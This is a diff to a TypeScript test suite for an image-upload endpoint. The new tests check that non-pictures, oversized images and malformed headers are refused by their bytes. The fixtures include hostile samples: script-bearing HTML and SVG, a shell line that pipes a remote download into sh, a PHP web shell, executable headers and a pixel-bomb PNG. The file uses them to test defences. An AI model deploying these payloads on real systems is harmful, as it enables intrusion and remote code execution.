@@ -4,7 +4,10 @@ import { createHmac } from 'node:crypto';
 import { createBackend, type Backend } from '@server/core/backend';
 import type { BackendRequest, BackendResponse, UploadedFile } from '@server/core/types';
 import { DEMO_PHONE, findUserByPhone, seededToken } from '@server/domains/users';
-import { storageCredentials } from '@server/domains/uploads';
+import { readdirSync, readFileSync } from 'node:fs';
+import { basename, join } from 'node:path';
+import { BROKEN_PICTURE, NOT_A_PICTURE, PICTURE_TOO_LARGE, pixelSize, storageCredentials } from '@server/domains/uploads';
+import { pictureBytes, type PictureBytesKind } from '@/platform/memory/pictureBytes';
 import { saveCertification } from '@server/domains/certifications';
 
 function tokenOf(b: Backend, phone: string): string {
@@ -21,16 +24,20 @@ function file(filename: string, type: string, text = 'bytes'): UploadedFile {
   return { filename, type, data: new TextEncoder().encode(text) };
 }
 
-const SIGNATURES = {
-  png: [0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a],
-  jpg: [0xff, 0xd8, 0xff, 0xe1],
-  gif: [...new TextEncoder().encode('GIF87a')],
-  webp: [...new TextEncoder().encode('RIFF\0\0\0\0WEBPVP8 ')],
-};
+/** A file whose bytes are a picture of that kind and size (its header, then `text`). */
+function picture(filename: string, type: string, kind: PictureBytesKind, text = 'bytes', width = 640, height = 480): UploadedFile {
+  return { filename, type, data: pictureBytes(kind, width, height, text) };
+}
 
-/** A file whose bytes are a picture of that kind (its signature, then `text`). */
-function picture(filename: string, type: string, kind: keyof typeof SIGNATURES, text = 'bytes'): UploadedFile {
-  return { filename, type, data: new Uint8Array([...SIGNATURES[kind], ...new TextEncoder().encode(text)]) };
+/** A file of these bytes. */
+function bytes(filename: string, type: string, data: number[] | Uint8Array): UploadedFile {
+  return { filename, type, data: new Uint8Array(data) };
+}
+
+/** The image host's answer for a path. */
+async function served(b: Backend, path: string) {
+  const res = await b.dispatch({ method: 'GET', path, query: {}, headers: {}, body: {} });
+  return res as Extract<BackendResponse, { status: number }>;
 }
 
 function upload(b: Backend, f: UploadedFile | undefined, token?: string) {
@@ -45,13 +52,10 @@ describe('common/upload', () => {
     expect(body.code).toBe(1);
     expect(body.data.url).toMatch(/^\/image\/uploads\/\d{8}\/[0-9a-f]{24}\.jpg$/);
     expect(body.data.fullurl).toBe('http://127.0.0.1:9000' + body.data.url);
-    const served = (await b.dispatch({ method: 'GET', path: body.data.url, query: {}, headers: {}, body: {} })) as Extract<
-      BackendResponse,
-      { status: number }
-    >;
-    expect(served.status).toBe(200);
-    expect(served.headers['content-type']).toBe('image/jpeg');
-    expect(served.body).toEqual(cat.data);
+    const answer = await served(b, body.data.url);
+    expect(answer.status).toBe(200);
+    expect(answer.headers['content-type']).toBe('image/jpeg');
+    expect(answer.body).toEqual(cat.data);
   });
 
   it.each([
@@ -63,11 +67,7 @@ describe('common/upload', () => {
     const b = createBackend();
     const { body } = await upload(b, f, tokenOf(b, DEMO_PHONE));
     expect(body.data.url.endsWith('.' + ext)).toBe(true);
-    const served = (await b.dispatch({ method: 'GET', path: body.data.url, query: {}, headers: {}, body: {} })) as Extract<
-      BackendResponse,
-      { status: number }
-    >;
-    expect(served.headers['content-type']).toBe(type);
+    expect((await served(b, body.data.url)).headers['content-type']).toBe(type);
   });
 
   it('a name without an extension takes the extension of a picture type', async () => {
@@ -90,6 +90,150 @@ describe('common/upload', () => {
     const { status, body } = await upload(b, f, tokenOf(b, DEMO_PHONE));
     expect([status, body.code, body.msg]).toEqual([200, 0, msg]);
     expect(b.images.uploads.size).toBe(0);
+  });
+
+  it.each([
+    ['an HTML page named ".png"', file('x.png', 'image/png', '<!doctype html><script>alert(1)</script>')],
+    [
+      'an SVG with a script named ".png"',
+      file('x.png', 'image/png', '<svg xmlns="http://www.w3.org/2000/svg"><script>alert(1)</script></svg>'),
+    ],
+    [
+      'an SVG with a script named ".gif"',
+      file('x.gif', 'image/gif', '<?xml version="1.0"?><svg onload="alert(1)"/>'),
+    ],
+    [
+      'a shell script named ".jpg"',
+      file('run.jpg', 'image/jpeg', '#!/bin/sh\ncurl http://203.0.113.9/x | sh\n'),
+    ],
+    [
+      'a Windows program named ".gif"',
+      bytes('setup.gif', 'image/gif', [0x4d, 0x5a, 0x90, 0x00, 0x03, 0x00, 0x00, 0x00]),
+    ],
+    [
+      'a Linux program named ".png"',
+      bytes('a.png', 'image/png', [0x7f, 0x45, 0x4c, 0x46, 0x02, 0x01, 0x01, 0x00]),
+    ],
+    ['PHP in "x.php.png"', file('x.php.png', 'image/png', '<?php system($_GET["c"]); ?>')],
+    [
+      'PHP after a picture signature cut short',
+      bytes('x.php.png', 'image/png', [0x89, 0x50, 0x4e, 0x47, 0x3c, 0x3f]),
+    ],
+  ])('refuses %s by its bytes', async (_n, f) => {
+    const b = createBackend();
+    const { body } = await upload(b, f, tokenOf(b, DEMO_PHONE));
+    expect([body.code, body.msg]).toEqual([0, NOT_A_PICTURE]);
+    expect(b.images.uploads.size).toBe(0);
+  });
+
+  // [kind, width, height, kept]: at most 10000 pixels a side and 40 million in all.
+  it.each<[PictureBytesKind, number, number, boolean]>([
+    ['png', 40000, 40000, false],
+    ['png', 10001, 10, false],
+    ['png', 10, 10001, false],
+    ['png', 10000, 4000, true],
+    ['png', 10000, 4001, false],
+    ['jpg', 8000, 6000, false],
+    ['jpg', 4032, 3024, true],
+    ['gif', 10001, 1, false],
+    ['gif', 480, 480, true],
+    ['webp', 16383, 16383, false],
+    ['webp', 1920, 1080, true],
+    ['webp-lossless', 16384, 2, false],
+    ['webp-lossless', 800, 600, true],
+    ['webp-extended', 20000, 20000, false],
+    ['webp-extended', 6000, 6000, true],
+  ])('a %s of %i × %i pixels is kept: %s', async (kind, width, height, kept) => {
+    const b = createBackend();
+    const { body } = await upload(
+      b,
+      picture('p.png', 'image/png', kind, 'x', width, height),
+      tokenOf(b, DEMO_PHONE),
+    );
+    expect([body.code, body.msg]).toEqual(kept ? [1, 'ok'] : [0, PICTURE_TOO_LARGE]);
+    expect(b.images.uploads.size).toBe(kept ? 1 : 0);
+  });
+
+  it('reads the size of real pictures: every picture of our artwork is kept', async () => {
+    const b = createBackend();
+    const walk = (dir: string): string[] =>
+      readdirSync(dir, { withFileTypes: true }).flatMap((e) =>
+        e.isDirectory() ? walk(join(dir, e.name)) : [join(dir, e.name)],
+      );
+    const files = walk('server/assets/image');
+    expect(files.length).toBeGreaterThan(50);
+    for (const path of files) {
+      const data = new Uint8Array(readFileSync(path));
+      const { body } = await upload(b, bytes(basename(path), '', data), tokenOf(b, DEMO_PHONE));
+      expect([path, body.code, body.msg]).toEqual([path, 1, 'ok']);
+    }
+    expect(pixelSize(new Uint8Array(readFileSync('server/assets/image/goods/bike.jpg')), 'jpg')).toEqual({
+      width: 600,
+      height: 600,
+    });
+    expect(pixelSize(new Uint8Array(readFileSync('server/assets/image/avatar/1.png')), 'png')).toEqual({
+      width: 120,
+      height: 120,
+    });
+  });
+
+  it('refuses a 2.5 KB PNG that claims 40000 × 40000 pixels', async () => {
+    const b = createBackend();
+    const bomb = picture('bomb.png', 'image/png', 'png', 'z'.repeat(2500), 40000, 40000);
+    expect(bomb.data.length).toBeLessThan(2600);
+    expect((await upload(b, bomb, tokenOf(b, DEMO_PHONE))).body).toMatchObject({
+      code: 0,
+      msg: PICTURE_TOO_LARGE,
+    });
+  });
+
+  it('measures a GIF by every frame, not only its logical screen', async () => {
+    const b = createBackend();
+    const data = pictureBytes('gif', 100, 100, 'x', {
+      frame: { left: 9990, top: 0, width: 100, height: 100 },
+    });
+    const { body } = await upload(b, bytes('a.gif', 'image/gif', data), tokenOf(b, DEMO_PHONE));
+    expect([body.code, body.msg]).toEqual([0, PICTURE_TOO_LARGE]);
+  });
+
+  const png = pictureBytes('png', 64, 48);
+  it.each([
+    ['a PNG signature alone', png.slice(0, 8)],
+    [
+      'a PNG without its IHDR chunk',
+      [...png.slice(0, 12), ...new TextEncoder().encode('IDAT'), ...png.slice(16)],
+    ],
+    ['a PNG of no pixels', pictureBytes('png', 0, 48)],
+    [
+      'a JPEG whose scan comes before its frame header',
+      [0xff, 0xd8, 0xff, 0xda, 0x00, 0x04, 0x00, 0x00, 0xff, 0xd9],
+    ],
+    ['a JPEG signature and nothing readable', [0xff, 0xd8, 0xff, 0xe0, 0x00, 0x10, 0x4a]],
+    [
+      'a JPEG whose frame header leaves the height to later',
+      [0xff, 0xd8, 0xff, 0xc0, 0x00, 0x11, 0x08, 0x00, 0x00, 0x01, 0x00, 0x03],
+    ],
+    ['a GIF signature alone', new TextEncoder().encode('GIF89a')],
+    [
+      'a WebP of an unknown chunk',
+      [...new TextEncoder().encode('RIFF\x20\0\0\0WEBPABCD'), ...new Array(20).fill(1)],
+    ],
+  ])('refuses %s: its size cannot be read', async (_n, data) => {
+    const b = createBackend();
+    const { body } = await upload(b, bytes('a.png', 'image/png', data), tokenOf(b, DEMO_PHONE));
+    expect([body.code, body.msg]).toEqual([0, BROKEN_PICTURE]);
+    expect(b.images.uploads.size).toBe(0);
+  });
+
+  it('keeps a picture that carries a script under a name of the kind its bytes show, served as that kind', async () => {
+    const b = createBackend();
+    const polyglot = picture('x.php.png', 'application/x-php', 'jpg', '<?php system($_GET["c"]); ?>');
+    const { body } = await upload(b, polyglot, tokenOf(b, DEMO_PHONE));
+    expect(body.data.url).toMatch(/^\/image\/uploads\/\d{8}\/[0-9a-f]{24}\.jpg$/);
+    expect((await served(b, body.data.url)).headers).toMatchObject({
+      'content-type': 'image/jpeg',
+      'x-content-type-options': 'nosniff',
+    });
   });
 
   it('needs a signed-in user', async () => {
